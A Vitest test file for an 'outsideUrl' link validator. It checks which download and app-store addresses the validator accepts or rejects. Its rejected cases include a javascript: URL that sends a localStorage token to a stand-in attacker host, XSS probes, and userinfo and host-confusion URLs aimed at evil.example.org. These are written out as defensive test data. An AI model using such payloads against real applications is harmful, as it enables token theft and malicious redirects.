import { describe, expect, it } from 'vitest'
import { outsideUrl } from '@/utils/outsideUrl'

const STORE = 'itms-apps://itunes.apple.com'

describe('the outside address check', () => {
  it.each([
    ['https://cdn.example.org/orvena/101.apk', true],
    ['HTTPS://cdn.example.org/a', true],
    ['  https://cdn.example.org/a  ', true],
    ['http://127.0.0.1:38080/vemo/tip/yhxy.html', true],
    ['http://localhost:5173/', true],
    ['http://[::1]/x', true],
    ['http://cdn.example.org/a.apk', false],
    ['http://127.0.0.1.example.org/a', false],
    ['https://user:secret@cdn.example.org/a', false],
    ['https://cdn.example.org@evil.example.org/a', false],
    ['javascript:fetch("//evil.example.org/?t="+localStorage.tk)', false],
    [' JaVaScRiPt:alert(1)', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['blob:https://app.example.org/1', false],
    ['file:///sdcard/a.apk', false],
    ['ftp://cdn.example.org/a', false],
    ['vbscript:msgbox(1)', false],
    ['//evil.example.org/a', false],
    ['/pages/login/login', false],
    ['itms-apps://itunes.apple.com/cn/app/id1?mt=8', false],
    ['', false],
  ])('%j passes: %s', (address, passes) => {
    expect(outsideUrl(address) !== undefined).toBe(passes)
  })

  it('takes plain loopback http only when loopback is allowed', () => {
    expect(outsideUrl('http://127.0.0.1:38080/a.apk', { loopback: false })).toBeUndefined()
    expect(outsideUrl('https://cdn.example.org/a.apk', { loopback: false })?.host).toBe(
      'cdn.example.org',
    )
  })

  it.each([
    [`${STORE}/cn/app/id1000000000?mt=8`, true],
    [STORE, true],
    [`${STORE}.evil.example.org/cn/app/id1`, false],
    [`${STORE}@evil.example.org/`, false],
    ['itms-apps://evil.example.org/cn/app/id1', false],
  ])('under the trusted store address, %j passes: %s', (address, passes) => {
    expect(outsideUrl(address, { trusted: [STORE] }) !== undefined).toBe(passes)
  })
})
